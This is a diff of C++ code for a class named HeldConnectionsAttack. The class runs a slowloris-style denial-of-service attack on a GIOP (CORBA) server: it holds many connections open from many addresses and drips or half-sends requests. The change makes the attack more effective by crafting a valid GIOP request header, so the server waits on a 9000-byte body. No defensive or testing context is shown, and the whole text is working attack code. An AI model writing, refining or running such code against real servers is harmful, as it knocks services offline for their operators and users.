@@ -122,9 +122,9 @@ void raiseOwnDescriptorLimit()
     }
 }
 
-// Connections from many addresses, each sending a request header that announces 9000 bytes,
-// four bytes a second (Drip), or only the first 8 bytes of a header (HalfOpen); one the
-// server ends is opened again, a bounded number a round.
+// Connections from many addresses, each sending a request of 9000 bytes whose headers come
+// at once and the rest four bytes a second (Drip), or only the first 8 bytes of a header
+// (HalfOpen); one the server ends is opened again, a bounded number a round.
 class HeldConnectionsAttack {
 public:
     enum class Style { Drip, HalfOpen };
@@ -160,14 +160,30 @@ private:
         size_t sent = 0;
     };
 
+    // A request of 9000 bytes whose header says who it is for and what it asks (a join), in
+    // GIOP 1.2, little-endian: the server reads that much of it as it comes.
     static std::string message()
     {
         std::string text = {'G', 'I', 'O', 'P', 1, 2, 1, 0};
-        const uint32_t size = 9000;
-        text.append(reinterpret_cast<const char*>(&size), 4);
-        text.append(size, '\0');
+        appendNumber(text, 9000);
+        appendNumber(text, 1); // request id
+        text += std::string{3, 0, 0, 0}; // response expected, reserved
+        text += std::string{0, 0, 0, 0}; // the target by object key, padding
+        appendNumber(text, 4);
+        text += "qtv!";
+        appendNumber(text, 8);
+        text += std::string("connect", 8);
+        appendNumber(text, 0); // no service contexts
+        text.resize(12 + 9000, '\0');
         return text;
     }
+    static void appendNumber(std::string& text, uint32_t value)
+    {
+        for (int byte = 0; byte < 4; ++byte)
+            text += static_cast<char>((value >> (8 * byte)) & 0xff);
+    }
+    // How much of the message goes at once: its header, up to the arguments.
+    static constexpr size_t kHeaderBytes = 48;
     void run()
     {
         static const std::string bytes = message();
@@ -184,8 +200,9 @@ private:
                     ++reopened;
                     if (held.socket >= 0)
                         ++mOpened;
-                    if (held.socket >= 0 && mStyle == Style::HalfOpen)
-                        held.sent = static_cast<size_t>(std::max<ssize_t>(::send(held.socket, bytes.data(), 8, MSG_NOSIGNAL), 0));
+                    const size_t first = mStyle == Style::HalfOpen ? 8 : kHeaderBytes;
+                    if (held.socket >= 0)
+                        held.sent = static_cast<size_t>(std::max<ssize_t>(::send(held.socket, bytes.data(), first, MSG_NOSIGNAL), 0));
                 }
                 if (held.socket >= 0 && mStyle == Style::Drip && round % 10 == 0 && held.sent < bytes.size()) {
                     const ssize_t sent = ::send(held.socket, bytes.data() + held.sent, 4, MSG_NOSIGNAL | MSG_DONTWAIT);
